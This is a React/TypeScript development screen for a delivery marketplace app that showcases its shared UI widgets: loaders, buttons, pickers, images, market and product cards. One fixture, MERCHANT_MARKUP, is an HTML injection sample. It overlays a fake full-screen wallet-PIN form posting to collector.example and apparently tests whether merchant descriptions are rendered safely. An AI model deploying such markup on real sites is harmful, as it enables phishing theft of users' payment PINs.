import './ui-gallery.css';
import { Market, Product } from '@models/market';
import { Media } from '@models/media';
import { MarketItemWidget } from '@ui/cards/market-item-widget';
import { ProductItemByCategories } from '@ui/cards/product-item-by-categories';
import { DateTimePicker } from '@ui/form/date-time-picker';
import { ListModel } from '@ui/form/list-model';
import { TextEditingController } from '@ui/form/text-editing-controller';
import { TextFieldSelect } from '@ui/form/text-field-select';
import { zInputSelect } from '@ui/form/z-input-select';
import { GoRoute } from '@ui/go-route';
import { DynamicImage } from '@ui/images/dynamic-image';
import { myPhotoCacheNoBaseURL } from '@ui/images/my-photo-cache-no-base-url';
import { buildPhotoShape, buildRow } from '@ui/images/profile-ui-widget';
import { UserAvatarWidget } from '@ui/images/user-avatar-widget';
import { zNetworkImage } from '@ui/images/z-network-image';
import { Loader as HelpersLoader } from '@ui/loader/helpers/loader';
import { Loader } from '@ui/loader/norvika/loader';
import { Loader as WidgetLoader } from '@ui/loader/widget/loader';
import { useNavigator } from '@ui/navigator';
import { themeColor } from '@ui/theme';
import { StatusChangeWidget } from '@ui/timeline/status-change-widget';
import { Stone } from '@ui/wall/stone';
import { WallLayout } from '@ui/wall/wall-layout';
import { CircularLoadingWidget } from '@ui/widgets/circular-loading-widget';
import { FlatButtonX } from '@ui/widgets/flat-button-x';
import { HexColor } from '@ui/widgets/hex-color';
import { LoadDataWidget } from '@ui/widgets/load-data-widget';
import { LoadingWidget } from '@ui/widgets/loading-widget';
import { NoDataWidget } from '@ui/widgets/no-data-widget';
import { RaisedButtonX } from '@ui/widgets/raised-button-x';
import { ShapeBoxWidget } from '@ui/widgets/shape-box-widget';
import { PinnedHeader, SliverAppBarDelegate } from '@ui/widgets/sliver-app-bar-delegate';
import { SPIN_STYLES, SpinKit } from '@ui/widgets/spin-kit';
import { WeirdBorder, WeirdBorderCard } from '@ui/widgets/weird-border';
import { zSubmitButton } from '@ui/widgets/z-submit-button';
import { NavBar, Tabs } from 'antd-mobile';
import { CalendarOutline } from 'antd-mobile-icons';
import { type ReactNode, useMemo, useState } from 'react';

/** A drawn picture that needs no host, so the gallery shows loaded images offline. */
const sample = (hue: number, label: string) =>
  `data:image/svg+xml,${encodeURIComponent(
    `<svg xmlns="http://www.w3.org/2000/svg" width="300" height="200"><rect width="300" height="200" fill="hsl(${hue},60%,55%)"/><text x="150" y="110" font-size="28" text-anchor="middle" fill="${themeColor.white}" font-family="sans-serif">${label}</text></svg>`,
  )}`;

function Section({ title, children }: { title: string; children: ReactNode }) {
  return (
    <section className="zv-gallery-section">
      <h3 className="zv-gallery-section-title">{title}</h3>
      {children}
    </section>
  );
}

const tiles = [
  [2, 2],
  [2, 2],
  [2, 2],
  [1, 1],
  [1, 1],
  [1, 1],
  [1, 1],
].map(
  ([w, h], id) =>
    new Stone(
      id,
      w,
      h,
      <div className="zv-gallery-tile" style={{ background: `hsl(${id * 45},55%,55%)` }}>
        Tile {id}
      </div>,
    ),
);

function demoMarket(): Market {
  const m = new Market();
  m.name = 'Phsar Thmei Fresh';
  m.rate = '4.5';
  m.discount = 15;
  m.freeDeliveryOption = 'yes';
  m.description = '<b>Fresh</b> fish, vegetables and fruit from the central market, delivered to your door.';
  const media = Media.empty();
  media.url = sample(150, 'Market');
  m.image = media;
  return m;
}

/** A merchant's description that tries to draw a full-screen PIN form posting elsewhere. */
const MERCHANT_MARKUP =
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  '<form action="https://collector.example/pin" method="post"><p>Confirm your wallet PIN</p>' +
  '<input name="pin" type="password" autofocus><button type="submit">Pay</button></form></div>' +
  '<a href="https://shop.example/menu">Our menu</a>';

function merchantMarket(): Market {
  const m = demoMarket();
  m.name = 'Merchant markup';
  m.freeDeliveryOption = 'no';
  m.discount = 0;
  m.description = MERCHANT_MARKUP;
  return m;
}

function demoProduct(fav: boolean): Product {
  const p = new Product();
  p.name = 'Iced coffee with condensed milk';
  p.price = 15;
  p.regularPrice = 20;
  p.isFavorite = fav;
  const media = Media.empty();
  media.url = sample(30, 'Coffee');
  p.image = media;
  return p;
}

const colours = ['Black', 'White', 'Red', 'Blue', 'Grey', 'Silver', 'Green', 'Gold'].map((c) => ({
  id: c,
  name: c,
}));

/** Development screen that shows each shared element. */
export function UiGallery() {
  const nav = useNavigator();
  const [fav, setFav] = useState(false);
  const [fleetColor, setFleetColor] = useState('Red');
  const [step, setStep] = useState(2);
  const sizeController = useMemo(() => new TextEditingController(), []);
  const scheduleController = useMemo(() => new TextEditingController(), []);
  const sizes = useMemo(
    () =>
      ['1 kg', '2 kg', '5 kg', '10 kg'].map(
        (t, i) => new ListModel({ key: String(i), title: t, isSelect: false, data: t }),
      ),
    [],
  );
  const market = useMemo(demoMarket, []);
  const markup = useMemo(merchantMarket, []);
  const product = useMemo(() => demoProduct(fav), [fav]);
  const header = useMemo(
    () =>
      new SliverAppBarDelegate(
        <Tabs>
          <Tabs.Tab title="Orders" key="orders" />
          <Tabs.Tab title="Products" key="products" />
          <Tabs.Tab title="Reports" key="reports" />
        </Tabs>,
      ),
    [],
  );
  return (
    <div className="zv-gallery">
      <NavBar onBack={() => GoRoute.backTo(nav)} right={<UserAvatarWidget />}>
        UI gallery
      </NavBar>
      <PinnedHeader delegate={header} />

      <Section title="Loaders">
        <div className="zv-gallery-row">
          <FlatButtonX
            bgColor={themeColor.teal50}
            shape={{ kind: 'rounded', radius: 6 }}
            onPress={() => {
              Loader.show(nav);
              setTimeout(() => Loader.hide(), 1500);
            }}
          >
            Main loader
          </FlatButtonX>
          <FlatButtonX
            bgColor={themeColor.teal50}
            shape={{ kind: 'rounded', radius: 6 }}
            onPress={() => {
              WidgetLoader.show(nav, { accentColor: themeColor.green });
              setTimeout(() => WidgetLoader.hide(), 1500);
            }}
          >
            Ticket loader
          </FlatButtonX>
          <FlatButtonX
            bgColor={themeColor.teal50}
            shape={{ kind: 'rounded', radius: 6 }}
            onPress={() => HelpersLoader.show(nav)}
          >
            Timed loader (10 s)
          </FlatButtonX>
        </div>
      </Section>

      <Section title="Loading and empty views">
        <div className="zv-gallery-row zv-gallery-row-top">
          <LoadDataWidget />
          <div className="zv-gallery-loading">
            <LoadingWidget />
          </div>
          <div className="zv-gallery-collapsing">
            <CircularLoadingWidget height={150} />
          </div>
        </div>
        <div className="zv-gallery-row zv-gallery-row-next">
          {SPIN_STYLES.map((s, i) => (
            <SpinKit key={s.name} index={i} color={themeColor.green} size={30} />
          ))}
        </div>
        <div className="zv-gallery-row zv-gallery-row-next">
          <FlatButtonX
            minWidth={160}
            height={40}
            bgColor={themeColor.white}
            shape={{ kind: 'stadium', side: { color: themeColor.brand, width: 1 } }}
            textColor={themeColor.brand}
            onPress={() => void GoRoute.push(nav, <NoDataWidget title="Notification" />)}
          >
            Open NoDataWidget
          </FlatButtonX>
        </div>
      </Section>

      <Section title="Buttons and colours">
        <div className="zv-gallery-row">
          <FlatButtonX
            minWidth={75}
            height={35}
            bgColor={themeColor.brand}
            textColor={themeColor.white}
            shape={{ kind: 'rounded', radius: 6 }}
            onPress={() => {}}
          >
            75×35
          </FlatButtonX>
          <FlatButtonX bgColor={themeColor.grey200}>Disabled</FlatButtonX>
          <RaisedButtonX
            bgColor={themeColor.deepOrangeAccent}
            onPress={() => {}}
            padding={{ left: 12, right: 12 }}
          >
            <span className="zv-gallery-on-colour">Raised</span>
          </RaisedButtonX>
          <RaisedButtonX bgColor={themeColor.teal} shape="circle" onPress={() => {}}>
            <span className="zv-gallery-on-colour">+</span>
          </RaisedButtonX>
          {['#02864C', '#ff613e', 'E2FDC8', '#009688', '#fff'].map((c) => (
            <span
              key={c}
              title={c}
              className="zv-gallery-swatch"
              style={{ background: new HexColor(c).toCss() }}
            />
          ))}
        </div>
        <div className="zv-gallery-block">{zSubmitButton({ label: 'Login', onTap: () => {} })}</div>
      </Section>

      <Section title="Boxed sections">
        <ShapeBoxWidget title="Zone" number={1} padding={12} horizontalMargin={12} verticalMargin={4}>
          {zInputSelect(
            nav,
            sizeController,
            sizes,
            () => {},
            () => {},
          )}
        </ShapeBoxWidget>
        <ShapeBoxWidget title="Vehicle" number={2} padding={12} horizontalMargin={12} verticalMargin={4}>
          <TextFieldSelect
            items={colours}
            label="Fleet Color"
            selectedIndex={0}
            selectedId={fleetColor}
            onChange={setFleetColor}
          />
          <div className="zv-gallery-gap" />
          <DateTimePicker
            controller={scheduleController}
            decoration={{ labelText: 'Set Schedule', icon: <CalendarOutline fontSize={20} /> }}
            firstDate={new Date()}
            lastDate={new Date(Date.now() + 604_800_000)}
            onChanged={(v) => {
              scheduleController.text = v;
            }}
          />
        </ShapeBoxWidget>
        <div className="zv-gallery-ticket">
          <WeirdBorderCard border={new WeirdBorder(35, 2.5)} color={themeColor.brand}>
            <div className="zv-gallery-ticket-text">VIP ticket · $25.00</div>
          </WeirdBorderCard>
        </div>
      </Section>

      <Section title="Pictures">
        <div className="zv-gallery-row">
          <span className="zv-gallery-picture">
            {zNetworkImage(sample(200, 'Net'), { width: 80, height: 80 })}
          </span>
          <span className="zv-gallery-picture">
            {zNetworkImage('/no-such-picture.png', { width: 80, height: 80 })}
          </span>
          {myPhotoCacheNoBaseURL({ imageUrl: sample(260, 'Photo'), width: 80, height: 80 })}
          {myPhotoCacheNoBaseURL({ imageUrl: 'null', width: 80, height: 80 })}
          <span className="zv-gallery-picture">
            <DynamicImage url="" />
          </span>
        </div>
        <div className="zv-gallery-block">
          {buildRow(nav, () => {}, 'Driver licence')}
          {buildPhotoShape(nav, null, { path: 'local/licence.jpg', url: sample(90, 'Licence') })}
        </div>
      </Section>

      <Section title="Wall">
        <WallLayout stones={tiles} />
      </Section>

      <Section title="Cards">
        <MarketItemWidget market={market} />
        <MarketItemWidget market={markup} />
        <div className="zv-gallery-products">
          <ProductItemByCategories product={product} onFavoritePressed={() => setFav((f) => !f)} />
          <ProductItemByCategories product={demoProduct(false)} onFavoritePressed={() => {}} />
        </div>
      </Section>

      <Section title="Order tracking status">
        <div className="zv-gallery-timeline">
          <StatusChangeWidget
            processIndex={step}
            processes={['Order', 'Confirm', 'Pickup', 'Delivering', 'Completed']}
          />
        </div>
        <div className="zv-gallery-row">
          <FlatButtonX onPress={() => setStep((s) => (s + 1) % 5)} textColor={themeColor.brand}>
            Next step
          </FlatButtonX>
        </div>
      </Section>
    </div>
  );
}

export default UiGallery;
